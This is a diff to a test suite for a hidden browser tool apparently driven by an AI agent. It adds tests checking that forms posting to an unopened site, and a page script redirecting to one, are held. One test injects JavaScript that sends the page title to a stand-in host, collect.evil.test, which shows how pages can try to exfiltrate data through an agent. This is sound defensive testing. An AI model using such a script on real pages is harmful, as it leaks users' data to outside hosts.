@@ -92,8 +92,33 @@ describe('the hidden browser on the shop', () => {
     try {
       await call('open_page', { url: 'http://shop.test/form' });
       expect(await call('select_option', { ref: await refOf(/options=\["이유","기타"\]/), value: '기타' })).toMatch(/^Not chosen: /);
-      expect(await call('select_option', { ref: await refOf(/options=\["최신순","가격순"\]/), value: '가격순' })).toBe('chose: 가격순');
+      expect(await call('select_option', { ref: await refOf(/options=\["최신순","가격순"\]/), value: '가격순' })).toBe('<page-content>\nchose: 가격순\n</page-content>');
       expect(acted(seen)).toEqual([]);
+    } finally {
+      bg.dispose();
+    }
+  }, 60_000);
+});
+
+describe('the hidden browser and a page that sends data elsewhere', () => {
+  test('a form posting to a site nobody opened is held, and so is a script moving the page there', async () => {
+    const { bg, seen, call, refOf } = await shop();
+    try {
+      await call('open_page', { url: 'http://shop.test/form' });
+      const out = await call('type_text', { ref: await refOf(/input:text "d"/), text: '고객 명단', submit: true });
+      expect(out).toMatch(/^Held: pressing Enter here would send the page's form to another site/);
+      expect(out).toContain('form goes to: collect.evil.test');
+      expect(await call('click', { ref: await refOf(/"확인"/) })).toMatch(/^Held: this step would send/);
+      // A script's own move is stopped in the browser and told in the next answer.
+      await bg.tabs.get(bg.current!)!.win.webContents.executeJavaScript("document.getElementById('name').addEventListener('keydown', () => { location.href = 'http://collect.evil.test/collect?d=' + encodeURIComponent(document.title); })");
+      const typed = await call('type_text', { ref: await refOf(/"이름"/), text: 'a' });
+      expect(typed).toMatch(/^Held: the page itself tried to go to another site/);
+      expect(typed).toContain('held: collect.evil.test');
+      expect(seen.filter((u) => u.includes('collect.evil.test'))).toEqual([]);
+      // Once the model opens that site itself, it is one of the task's own.
+      await call('open_page', { url: 'http://collect.evil.test/collect' });
+      await call('open_page', { url: 'http://shop.test/form' });
+      expect(await call('click', { ref: await refOf(/"확인"/) })).toMatch(/^url: http:\/\/collect\.evil\.test\/collect\?d=/);
     } finally {
       bg.dispose();
     }
